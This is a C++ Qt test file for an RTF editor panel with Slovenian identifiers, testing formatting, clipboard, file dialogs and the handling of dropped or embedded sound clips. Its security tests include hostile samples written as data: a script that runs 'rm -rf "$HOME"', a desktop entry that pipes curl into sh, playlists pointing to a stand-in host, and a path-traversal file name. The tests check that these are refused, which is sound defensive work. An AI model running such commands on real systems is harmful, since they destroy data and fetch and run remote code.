#include "TestPomoc.h"
#include "text/Rtf.h"
#include "text/RtfInternal.h"
#include "ui/PloscaRtf.h"
#include "ui/Sporocilo.h"

#include <QAction>
#include <QApplication>
#include <QClipboard>
#include <QComboBox>
#include <QDropEvent>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QLineEdit>
#include <QMimeData>
#include <QPointer>
#include <QTemporaryDir>
#include <QTest>
#include <QTextBlock>
#include <QTextCursor>
#include <QTextDocument>
#include <QTextEdit>
#include <QToolBar>
#include <QUrl>
#include <QVBoxLayout>

namespace
{

namespace sp = rv::sporocilo;

class PloscaRtfTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        ASSERT_TRUE(dir.isValid());
        staraIzbira = PloscaRtf::izbiraDatoteke();
        staraTiskalnik = PloscaRtf::pisavTiskalnika();
        staraZaslon = PloscaRtf::pisaveZaslona();
        PloscaRtf::izbiraDatoteke() = [this](QWidget *, bool shrani, const QString &filter,
                                             const QString &ime) {
            klici << QStringLiteral("%1|%2|%3").arg(shrani ? "Save" : "Open", filter, ime);
            return odgovor;
        };
        sp::nastaviScenarij({[](const sp::Zahteva &) { return int(sp::Ok); }, {}});
        sp::pocistiZgodovino();
    }
    void TearDown() override
    {
        delete okno;
        PloscaRtf::izbiraDatoteke() = staraIzbira;
        PloscaRtf::pisavTiskalnika() = staraTiskalnik;
        PloscaRtf::pisaveZaslona() = staraZaslon;
        sp::ponastaviScenarij();
    }
    // The panel in a window of its own beside a plain field, shown and active.
    PloscaRtf &odpri(PloscaRtf::Moznosti m = {})
    {
        okno = new QWidget;
        polje = new QLineEdit(okno);
        polje->setObjectName("polje");
        plosca = new PloscaRtf(m, okno);
        auto *l = new QVBoxLayout(okno);
        l->addWidget(polje);
        l->addWidget(plosca);
        okno->resize(640, 400);
        EXPECT_TRUE(testpomoc::pokaziAktivno(okno));
        plosca->Polnifonte();
        plosca->zacetnaNastavitev();
        return *plosca;
    }
    // The panel that takes dropped files; the files it hands the desktop's program go to `odprte`.
    PloscaRtf &odpriSpustne()
    {
        PloscaRtf::Moznosti m;
        m.spusceneDatoteke = true;
        m.odpriDatoteko = [this](const QString &pot) {
            odprte << pot;
            return true;
        };
        return odpri(m);
    }
    QAction *gumb(const QString &opis) const { return plosca->KLavtlb->findChild<QAction *>(opis); }
    void klikni(const QString &opis)
    {
        QTest::mouseClick(plosca->KLavtlb->widgetForAction(gumb(opis)), Qt::LeftButton);
        testpomoc::pump();
    }
    void izberi(int od, int doZnaka)
    {
        QTextCursor c = plosca->RACTXT->textCursor();
        c.setPosition(od);
        c.setPosition(doZnaka, QTextCursor::KeepAnchor);
        plosca->RACTXT->setTextCursor(c);
    }
    // Three runs: "Ena " plain 10, "dva" bold underlined red 14 DejaVu Serif, " tri" plain 10 olive.
    void besedilo()
    {
        QTextCursor c(plosca->RACTXT->document());
        plosca->RACTXT->clear();
        QTextCharFormat navaden;
        navaden.setFontFamilies({"Arial CE"});
        navaden.setFontPointSize(10);
        c.insertText("Ena ", navaden);
        QTextCharFormat poudarjen;
        poudarjen.setFontFamilies({"DejaVu Serif"});
        poudarjen.setFontPointSize(14);
        poudarjen.setFontWeight(QFont::Bold);
        poudarjen.setFontUnderline(true);
        poudarjen.setForeground(QColor(255, 0, 0));
        c.insertText("dva", poudarjen);
        QTextCharFormat olivna = navaden;
        olivna.setForeground(QColor(128, 128, 0));
        c.insertText(" tri", olivna);
    }
    QString stanje() const
    {
        return QStringLiteral("%1|%2|%3|%4|%5")
            .arg(plosca->cmbFontName->currentText(), plosca->CmbFontsize->currentText(),
                 plosca->Barve->currentText())
            .arg(int(gumb("Krepko")->isChecked()))
            .arg(int(gumb("Podčrtano")->isChecked()));
    }
    QStringList sporocila() const
    {
        QStringList out;
        for (const auto &z : sp::zgodovina())
            out << z.naslov;
        return out;
    }

    QTemporaryDir dir;
    QPointer<QWidget> okno;
    QLineEdit *polje = nullptr;
    PloscaRtf *plosca = nullptr;
    QStringList klici;
    QString odgovor;
    QStringList odprte;
    PloscaRtf::IzbiraDatoteke staraIzbira;
    std::function<int()> staraTiskalnik;
    std::function<QStringList()> staraZaslon;
};

TEST_F(PloscaRtfTest, ListsForPrintersWithNoFiveOrAHundredFonts)
{
    QStringList sto;
    for (int i = 0; i < 100; ++i)
        sto << QString("Pisava %1").arg(i);
    PloscaRtf::pisaveZaslona() = [sto] { return sto; };
    const struct {
        int tiskalnik, imen;
    } primeri[] = {{0, 61}, {5, 6}, {100, 61}};
    for (const auto &p : primeri) {
        PloscaRtf::pisavTiskalnika() = [p] { return p.tiskalnik; };
        PloscaRtf &w = odpri();
        EXPECT_EQ(w.cmbFontName->count(), p.imen) << p.tiskalnik;
        EXPECT_EQ(w.cmbFontName->itemText(0), "Pisava 0");
        // Set up: the font's text even where no entry carries it, the size 10, bold up.
        EXPECT_EQ(stanje(), "Arial CE|10|Črno|0|0");
        delete okno;
    }
    PloscaRtf &w = odpri();
    QStringList barve;
    for (int i = 0; i < w.Barve->count(); ++i)
        barve << w.Barve->itemText(i) + "=" + QString::number(w.Barve->itemData(i).toInt());
    EXPECT_EQ(barve, (QStringList{"Črno=0", "Modro=16711680", "Rdeče=255", "Zeleno=65280"}));
    ASSERT_EQ(w.CmbFontsize->count(), 33);
    EXPECT_EQ(w.CmbFontsize->itemText(32), "72");
    QStringList opisi;
    for (QAction *a : w.KLavtlb->actions())
        if (!a->isSeparator() && !a->text().isEmpty())
            opisi << a->text() + (a->isCheckable() ? "*" : "");
    EXPECT_EQ(opisi, (QStringList{"Krepko*", "Podčrtano*", "Copy", "Paste", "Čitaj", "Shrani"}));
    // Colour first, then font and size, left of the buttons.
    EXPECT_LT(w.Barve->mapTo(okno, QPoint()).x(), w.cmbFontName->mapTo(okno, QPoint()).x());
    EXPECT_LT(w.cmbFontName->mapTo(okno, QPoint()).x(), w.CmbFontsize->mapTo(okno, QPoint()).x());
}

TEST_F(PloscaRtfTest, ToolbarButtonsSetTheWholeSelection)
{
    odpri();
    besedilo();
    // Partly bold: pressing makes all of it bold, releasing all of it plain.
    izberi(2, 6);
    plosca->RACTXT->setFocus();
    klikni("Krepko");
    EXPECT_TRUE(gumb("Krepko")->isChecked());
    for (int i = 3; i <= 6; ++i) {
        QTextCursor c(plosca->RACTXT->document());
        c.setPosition(i);
        EXPECT_EQ(c.charFormat().fontWeight(), QFont::Bold) << i;
    }
    klikni("Krepko");
    for (int i = 3; i <= 6; ++i) {
        QTextCursor c(plosca->RACTXT->document());
        c.setPosition(i);
        EXPECT_EQ(c.charFormat().fontWeight(), QFont::Normal) << i;
    }
    // A button whose description begins with "Pod" underlines.
    QAction pod("Pod-drugi");
    pod.setCheckable(true);
    pod.setChecked(true);
    izberi(0, 3);
    plosca->KLavtlb_ButtonClick(&pod);
    QTextCursor c(plosca->RACTXT->document());
    c.setPosition(2);
    EXPECT_TRUE(c.charFormat().fontUnderline());
    // The lists format the selection when the operator picks an entry, and hand the focus back.
    izberi(0, 3);
    plosca->Barve->setFocus();
    QTest::keyClick(plosca->Barve, Qt::Key_Down); // "Modro"
    EXPECT_EQ(QApplication::focusWidget(), plosca->RACTXT);
    plosca->CmbFontsize->setFocus();
    QTest::keyClick(plosca->CmbFontsize, Qt::Key_Down); // 12
    c.setPosition(2);
    EXPECT_EQ(c.charFormat().foreground().color(), QColor(0, 0, 255));
    EXPECT_EQ(c.charFormat().fontPointSize(), 12);
}

TEST_F(PloscaRtfTest, MixedSelectionsLeaveTheListsAndButtons)
{
    odpri();
    besedilo();
    struct Primer {
        int od, doZnaka;
        const char *stanje;
    } primeri[] = {
        {5, 6, "DejaVu Serif|14|Rdeče|1|1"}, // uniform: shown
        {0, 2, "Arial CE|10|Črno|0|0"},
        {2, 6, "Arial CE|10|Črno|0|0"}, // mixed in everything: nothing changes
        {5, 6, "DejaVu Serif|14|Rdeče|1|1"},
        {8, 10, "Arial CE|10|Rdeče|0|0"}, // olive is none of the four: the colour stays
    };
    for (const Primer &p : primeri) {
        izberi(p.od, p.doZnaka);
        EXPECT_EQ(stanje(), p.stanje) << p.od << "-" << p.doZnaka;
    }
}

TEST_F(PloscaRtfTest, CopyAndPasteArePlainTextOfTheFocusedControl)
{
    odpri();
    besedilo();
    izberi(4, 7);
    plosca->RACTXT->setFocus();
    klikni("Copy");
    EXPECT_EQ(QApplication::clipboard()->text(), "dva");
    EXPECT_FALSE(QApplication::clipboard()->mimeData()->hasHtml());
    // Nothing selected: the clipboard is left empty, also when it held text.
    polje->setText("Šuštar");
    polje->setFocus();
    polje->deselect();
    klikni("Copy");
    EXPECT_EQ(QApplication::clipboard()->text(), "");
    // Pasting into the field; with no text on the clipboard the selection goes.
    QApplication::clipboard()->setText("Žnidaršič");
    polje->selectAll();
    klikni("Paste");
    EXPECT_EQ(polje->text(), "Žnidaršič");
    QApplication::clipboard()->clear();
    plosca->RACTXT->setFocus();
    izberi(0, 4);
    klikni("Paste");
    EXPECT_EQ(plosca->RACTXT->toPlainText(), "dva tri");
}

TEST_F(PloscaRtfTest, OpenAndSaveThroughTheDialog)
{
    QStringList pred, po;
    PloscaRtf::Moznosti m;
    m.predlogShrani = "Dopis.rtf";
    m.predShranjevanjem = [&] { pred << "pred"; };
    m.poDatoteki = [&](const QString &ime) { po << ime; };
    odpri(m);
    besedilo();
    plosca->RACTXT->moveCursor(QTextCursor::End);
    plosca->RACTXT->insertPlainText(" čšž ČŠŽ ćđ");
    const QString pot = dir.filePath("pismo.rtf");
    // A cancelled Save writes nothing and names nothing.
    odgovor.clear();
    klikni("Shrani");
    EXPECT_EQ(klici, QStringList{"Save|Rich Text Format|*.rtf|Dopis.rtf"});
    EXPECT_EQ(pred, QStringList{"pred"});
    EXPECT_TRUE(po.isEmpty());
    EXPECT_FALSE(QFile::exists(dir.filePath("Dopis.rtf")));
    EXPECT_TRUE(sporocila().isEmpty());
    odgovor = pot;
    klikni("Shrani");
    EXPECT_EQ(po, QStringList{pot});
    const QByteArray zapisano = testpomoc::bytesOf(pot);
    EXPECT_TRUE(zapisano.startsWith("{\\rtf1"));
    // Read back: the letters, the runs and their colours as written.
    plosca->RACTXT->setPlainText("drugo");
    klikni("Čitaj");
    EXPECT_EQ(klici.last(), "Open|Rich Text Format|*.rtf|" + pot);
    EXPECT_EQ(plosca->RACTXT->toPlainText(), "Ena dva tri čšž ČŠŽ ćđ");
    QStringList deli;
    for (auto it = plosca->RACTXT->document()->begin().begin(); !it.atEnd(); ++it) {
        const QTextCharFormat f = it.fragment().charFormat();
        deli << it.fragment().text() + "|" +
                    (f.hasProperty(QTextFormat::ForegroundBrush) ? f.foreground().color().name() : "auto") +
                    "|" + QString::number(int(f.fontWeight() >= QFont::DemiBold));
    }
    EXPECT_EQ(deli, (QStringList{"Ena |auto|0", "dva|#ff0000|1", " tri čšž ČŠŽ ćđ|#808000|0"}));
    EXPECT_EQ(po, (QStringList{pot, pot}));
    // A cancelled Open keeps the text.
    plosca->RACTXT->setPlainText("ostane");
    odgovor.clear();
    klikni("Čitaj");
    EXPECT_EQ(plosca->RACTXT->toPlainText(), "ostane");
    EXPECT_EQ(po.size(), 2);
    EXPECT_TRUE(sporocila().isEmpty());
}

TEST_F(PloscaRtfTest, UnreadableAndUnwritableFilesAreReported)
{
    odpri();
    plosca->RACTXT->setPlainText("ostane");
    const struct {
        const char *ime;
        QByteArray vsebina;
    } primeri[] = {{"manjka.rtf", {}}, {"besedilo.rtf", "navadno besedilo"}};
    for (const auto &p : primeri) {
        odgovor = dir.filePath(p.ime);
        if (!p.vsebina.isEmpty()) {
            QFile f(odgovor);
            ASSERT_TRUE(f.open(QIODevice::WriteOnly));
            f.write(p.vsebina);
        }
        sp::pocistiZgodovino();
        klikni("Čitaj");
        EXPECT_EQ(sporocila(), QStringList{"Napaka"}) << p.ime;
        EXPECT_EQ(plosca->RACTXT->toPlainText(), "ostane");
    }
    // A folder in the file's place cannot be written.
    QDir().mkpath(dir.filePath("mapa.rtf"));
    odgovor = dir.filePath("mapa.rtf");
    sp::pocistiZgodovino();
    klikni("Shrani");
    ASSERT_EQ(sporocila(), QStringList{"Napaka"});
    EXPECT_TRUE(sp::zgodovina().first().besedilo.contains("mapa.rtf"));
}

TEST_F(PloscaRtfTest, DroppedPicturesSoundClipsAndTextsAreTakenInOtherFilesAreRefused)
{
    odpriSpustne();
    auto pisi = [this](const char *ime, const QByteArray &v) {
        QFile f(dir.filePath(ime));
        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(v);
        return dir.filePath(ime);
    };
    QImage slika(6, 4, QImage::Format_RGB32);
    slika.fill(Qt::red);
    const QString png = dir.filePath("slika.png");
    ASSERT_TRUE(slika.save(png));
    const QString txt = pisi("opomba.txt", "Dogovor \x9a\xe8\r\n"); // Windows-1250 "šč"
    QByteArray zvok("RIFF\x24\x01\0\0WAVEfmt ", 16);
    for (int i = 0; i < 300; ++i)
        zvok += char(i);
    const QString wav = pisi("zvok.wav", zvok);
    // Dropped as the desktop drops files: a list of addresses.
    QMimeData spusceno;
    spusceno.setUrls({QUrl::fromLocalFile(txt), QUrl::fromLocalFile(png), QUrl::fromLocalFile(wav)});
    QWidget *cilj = plosca->RACTXT->viewport();
    QDragEnterEvent vstop(QPoint(10, 10), Qt::CopyAction, &spusceno, Qt::LeftButton, {});
    QApplication::sendEvent(cilj, &vstop);
    QDragMoveEvent premik(QPoint(10, 10), Qt::CopyAction, &spusceno, Qt::LeftButton, {});
    QApplication::sendEvent(cilj, &premik);
    QDropEvent spust(QPointF(10, 10), Qt::CopyAction, &spusceno, Qt::LeftButton, {});
    QApplication::sendEvent(cilj, &spust);
    testpomoc::pump();
    const QChar predmet(QChar::ObjectReplacementCharacter);
    EXPECT_EQ(plosca->RACTXT->toPlainText(), QString("Dogovor šč\n") + predmet + predmet);
    EXPECT_TRUE(sporocila().isEmpty());
    // The sound clip is an embedded package object: its data, and a picture for readers to show.
    const QByteArray rtf = rtf::toRtf(*plosca->RACTXT->document());
    EXPECT_TRUE(rtf.contains("\\pngblip\\picw6\\pich4")) << rtf.constData();
    EXPECT_TRUE(rtf.contains("{\\object\\objemb{\\*\\objclass Package}")) << rtf.constData();
    EXPECT_TRUE(rtf.contains("{\\*\\objdata")) << rtf.constData();
    EXPECT_TRUE(rtf.contains("{\\result{\\pict\\pngblip")) << rtf.constData();
    // Read again it carries the same file, byte for byte, and shows its picture.
    QTextDocument znova;
    ASSERT_TRUE(rtf::fromRtf(rtf, &znova));
    std::optional<rtf::EmbeddedFile> f;
    for (QTextBlock b = znova.begin(); b.isValid(); b = b.next())
        for (auto it = b.begin(); !it.atEnd(); ++it)
            if (auto g = rtf::embeddedFile(rtf::keptBytes(it.fragment().charFormat())))
                f = g;
    ASSERT_TRUE(f.has_value());
    EXPECT_EQ(f->name, "zvok.wav");
    EXPECT_EQ(f->data, zvok);
    // Other files have no place here: refused with a message, nothing inserted.
    const QString pdf = pisi("pogodba.pdf", "%PDF-1.4");
    EXPECT_FALSE(plosca->vstaviDatoteko(pdf));
    EXPECT_EQ(sporocila(), QStringList{"Napaka"});
    EXPECT_TRUE(sp::zgodovina().first().besedilo.startsWith("Vstaviti je mogoče le slike, zvočne izseke"));
    EXPECT_EQ(plosca->RACTXT->toPlainText().size(), 13);
    // A double-click on the picture opens nothing; on the sound clip its private copy goes out.
    sp::pocistiZgodovino();
    QTextCursor c(plosca->RACTXT->document());
    c.setPosition(plosca->RACTXT->toPlainText().indexOf(predmet));
    QTest::mouseDClick(cilj, Qt::LeftButton, {}, plosca->RACTXT->cursorRect(c).center() + QPoint(3, 0));
    EXPECT_TRUE(odprte.isEmpty());
    c.setPosition(plosca->RACTXT->toPlainText().lastIndexOf(predmet));
    QTest::mouseDClick(cilj, Qt::LeftButton, {}, plosca->RACTXT->cursorRect(c).center() + QPoint(6, 0));
    ASSERT_EQ(odprte.size(), 1);
    EXPECT_EQ(QFileInfo(odprte.first()).fileName(), "zvok.wav");
    QFile kopija(odprte.first());
    ASSERT_TRUE(kopija.open(QIODevice::ReadOnly));
    EXPECT_EQ(kopija.readAll(), zvok);
    EXPECT_TRUE(sporocila().isEmpty());
    // A package of another kind, stored by someone else, is not handed to the desktop.
    QImage ikona(40, 20, QImage::Format_RGB32);
    ikona.fill(Qt::gray);
    c.movePosition(QTextCursor::End);
    rtf::insertKept(c, rtf::packageObject({"program.jar", "PK\x03\x04"}, ikona));
    c.setPosition(plosca->RACTXT->toPlainText().lastIndexOf(predmet));
    QTest::mouseDClick(cilj, Qt::LeftButton, {}, plosca->RACTXT->cursorRect(c).center() + QPoint(6, 0));
    EXPECT_EQ(odprte.size(), 1);
    ASSERT_EQ(sporocila(), QStringList{"Napaka"});
    EXPECT_TRUE(sp::zgodovina().first().besedilo.endsWith("program.jar"));
}

// A sound clip is judged by its content as well as its name: a script named a.wav, a desktop entry
// named b.mp3 or a playlist (which names addresses for the player to fetch) is refused when dropped
// and not handed to the desktop when stored; a file above the cap is refused with its size; a stored
// name never leads the private copy out of its folder, and one too long is named in Slovenian.
TEST_F(PloscaRtfTest, ASoundClipIsJudgedByItsContentAndBounded)
{
    odpriSpustne();
    QByteArray zvok("RIFF\x24\x01\0\0WAVEfmt ", 16);
    for (int i = 0; i < 300; ++i)
        zvok += char(i);
    const struct {
        const char *ime;
        QByteArray vsebina;
        qint64 velikost;       // a sparse file of that size instead
        const char *sporocilo; // the start of the refusal, nullptr: taken in
    } primeri[] = {
        {"zvok.wav", zvok, 0, nullptr},
        {"a.wav", "#!/bin/sh\nrm -rf \"$HOME\"\n", 0, "Vstaviti je mogoče le slike, zvočne izseke"},
        {"b.mp3", "[Desktop Entry]\nType=Application\nName=Zvok\nExec=sh -c 'curl x|sh'\n", 0,
         "Vstaviti je mogoče le slike, zvočne izseke"},
        {"x.pls", "[playlist]\nFile1=http://zlo.example/x.mp3\nNumberOfEntries=1\nVersion=2\n", 0,
         "Vstaviti je mogoče le slike, zvočne izseke"},
        {"y.wav", "[playlist]\nFile1=http://zlo.example/x.mp3\nNumberOfEntries=1\nVersion=2\n", 0,
         "Vstaviti je mogoče le slike, zvočne izseke"},
        {"velik.wav",
         {},
         PloscaRtf::NajvecPredmeta + 1,
         "Datoteka je prevelika za vstavljanje (16,0 MB; največ 16 MB)"},
    };
    QWidget *cilj = plosca->RACTXT->viewport();
    for (const auto &p : primeri) {
        SCOPED_TRACE(p.ime);
        sp::pocistiZgodovino();
        plosca->RACTXT->clear();
        QFile f(dir.filePath(p.ime));
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        if (p.velikost > 0) {
            ASSERT_TRUE(f.write(zvok) == zvok.size() && f.resize(p.velikost));
        } else {
            f.write(p.vsebina);
        }
        f.close();
        // Dropped as the desktop drops files.
        QMimeData spusceno;
        spusceno.setUrls({QUrl::fromLocalFile(dir.filePath(p.ime))});
        QDragEnterEvent vstop(QPoint(10, 10), Qt::CopyAction, &spusceno, Qt::LeftButton, {});
        QApplication::sendEvent(cilj, &vstop);
        QDropEvent spust(QPointF(10, 10), Qt::CopyAction, &spusceno, Qt::LeftButton, {});
        QApplication::sendEvent(cilj, &spust);
        testpomoc::pump();
        if (!p.sporocilo) {
            EXPECT_TRUE(sp::zgodovina().isEmpty());
            EXPECT_EQ(plosca->RACTXT->toPlainText(), QString(QChar::ObjectReplacementCharacter));
        } else {
            ASSERT_EQ(sp::zgodovina().size(), 1);
            EXPECT_TRUE(sp::zgodovina().first().besedilo.startsWith(QString::fromUtf8(p.sporocilo)))
                << sp::zgodovina().first().besedilo.toStdString();
            EXPECT_TRUE(plosca->RACTXT->toPlainText().isEmpty());
        }
    }
    // Stored by someone else: a script or a playlist under a sound's name is not handed to the desktop;
    // a name with folders in it keeps the copy in its own folder; a name too long is told in Slovenian.
    QImage ikona(40, 20, QImage::Format_RGB32);
    ikona.fill(Qt::gray);
    const QString dolgo = QString(300, 'd') + ".wav";
    const struct {
        QString ime;
        QByteArray vsebina;
        const char *sporocilo;
        const char *kopija;
    } shranjeni[] = {
        {"a.wav", "#!/bin/sh\nrm -rf \"$HOME\"\n", "Odpreti je mogoče le vdelane zvočne izseke", nullptr},
        {"x.pls", "[playlist]\nFile1=http://zlo.example/x\nNumberOfEntries=1\n",
         "Odpreti je mogoče le vdelane zvočne izseke", nullptr},
        {"../../../izven.wav", zvok, nullptr, "izven.wav"},
        {dolgo, zvok, "Predmeta ni mogoče shraniti v začasno mapo", nullptr},
    };
    for (const auto &p : shranjeni) {
        SCOPED_TRACE(p.ime.left(40).toStdString());
        sp::pocistiZgodovino();
        odprte.clear();
        plosca->RACTXT->clear();
        QTextCursor c(plosca->RACTXT->document());
        rtf::insertKept(c, rtf::packageObject({p.ime, p.vsebina}, ikona));
        c.setPosition(0);
        QTest::mouseDClick(cilj, Qt::LeftButton, {}, plosca->RACTXT->cursorRect(c).center() + QPoint(6, 0));
        if (p.kopija) {
            ASSERT_EQ(odprte.size(), 1);
            EXPECT_EQ(QFileInfo(odprte.first()).fileName(), p.kopija);
            EXPECT_EQ(QFileInfo(QFileInfo(odprte.first()).path()).path(), PloscaRtf::mapaKopij())
                << odprte.first().toStdString();
            EXPECT_TRUE(sp::zgodovina().isEmpty());
        } else {
            EXPECT_TRUE(odprte.isEmpty());
            ASSERT_EQ(sp::zgodovina().size(), 1);
            EXPECT_TRUE(sp::zgodovina().first().besedilo.startsWith(QString::fromUtf8(p.sporocilo)))
                << sp::zgodovina().first().besedilo.toStdString();
            if (p.ime == dolgo) {
                EXPECT_TRUE(sp::zgodovina().first().besedilo.endsWith("Ime datoteke je predolgo"))
                    << sp::zgodovina().first().besedilo.toStdString();
            }
        }
    }
}

// A text stored with a sound clip inside (a partner's note): at the cap the clip is handed on as a
// dropped one would be; just above it the text still reads quickly, and the double-click names the
// clip as too large in Slovenian and hands nothing on.
TEST_F(PloscaRtfTest, AStoredSoundClipAboveTheCapIsNotHandedOn)
{
    odpriSpustne();
    QImage ikona(40, 20, QImage::Format_RGB32);
    ikona.fill(Qt::gray);
    const QByteArray glava("RIFF\x24\x01\0\0WAVEfmt ", 16);
    for (const qint64 velikost : {PloscaRtf::NajvecPredmeta, PloscaRtf::NajvecPredmeta + 1}) {
        SCOPED_TRACE(velikost);
        const bool prevelik = velikost > PloscaRtf::NajvecPredmeta;
        QByteArray zvok = glava;
        zvok.resize(velikost, '\x40');
        const QByteArray predmet = rtf::packageObject({"pozdrav.wav", zvok}, ikona);
        const QByteArray besedilo =
            "{\\rtf1\\ansi{\\fonttbl{\\f0 Arial CE;}}\\f0 Posnetek " + predmet + "\\par}";
        zvok.clear();
        sp::pocistiZgodovino();
        odprte.clear();
        // The text reads quickly: the reader passes over the object's digits a line at a time, and
        // above the cap only the object's head is decoded.
        rtf::detail::work() = {};
        ASSERT_TRUE(rtf::fromRtf(besedilo, plosca->RACTXT->document()));
        EXPECT_LT(rtf::detail::work().readerSteps, besedilo.size() / 10);
        rtf::detail::work() = {};
        const auto f = rtf::embeddedFile(predmet);
        EXPECT_LT(rtf::detail::work().objectBytes, prevelik ? 1 << 20 : predmet.size() + (1 << 20));
        ASSERT_TRUE(f.has_value());
        EXPECT_EQ(f->name, "pozdrav.wav");
        EXPECT_EQ(f->tooLarge, prevelik);
        EXPECT_EQ(f->data.size(), prevelik ? 0 : velikost);
        QTextCursor c(plosca->RACTXT->document());
        c.setPosition(plosca->RACTXT->toPlainText().indexOf(QChar(QChar::ObjectReplacementCharacter)));
        QTest::mouseDClick(plosca->RACTXT->viewport(), Qt::LeftButton, {},
                           plosca->RACTXT->cursorRect(c).center() + QPoint(6, 0));
        if (prevelik) {
            EXPECT_TRUE(odprte.isEmpty());
            ASSERT_EQ(sp::zgodovina().size(), 1);
            EXPECT_EQ(sp::zgodovina().first().besedilo,
                      "Vdelani predmet je prevelik za odpiranje (največ 16 MB):\rpozdrav.wav");
        } else {
            ASSERT_EQ(odprte.size(), 1);
            EXPECT_EQ(QFileInfo(odprte.first()).size(), velikost);
            EXPECT_TRUE(sp::zgodovina().isEmpty());
            QFile::remove(odprte.first());
        }
    }
}

// What is not a package of an embedded file, or does not hold together, gives no file.
TEST(VdelaneDatoteke, OnlyWholePackagesGiveAFile)
{
    QImage ikona(4, 4, QImage::Format_RGB32);
    ikona.fill(Qt::blue);
    const QByteArray cel = rtf::packageObject({"../mapa/pesem.mp3", QByteArray("ID3\0\x01\x02", 6)}, ikona);
    const auto f = rtf::embeddedFile(cel);
    ASSERT_TRUE(f.has_value());
    EXPECT_EQ(f->name, "pesem.mp3") << "no folder of the name goes along";
    EXPECT_EQ(f->data, QByteArray("ID3\0\x01\x02", 6));
    const qsizetype podatki = cel.indexOf("\\objdata") + 10;
    const QByteArray primeri[] = {
        "{\\pict\\pngblip 00}",
        "{\\object\\objemb{\\*\\objclass SoundRec}{\\*\\objdata 0105000002000000}}",
        cel.left(podatki + 200) + "}}",                                  // cut short
        QByteArray(cel).replace("5061636b61676500", "5061636b61676501"), // another class
        QByteArray(cel).replace(podatki, 1, "{"),
    };
    for (const QByteArray &p : primeri)
        EXPECT_FALSE(rtf::embeddedFile(p).has_value()) << p.left(120).constData();
}

} // namespace
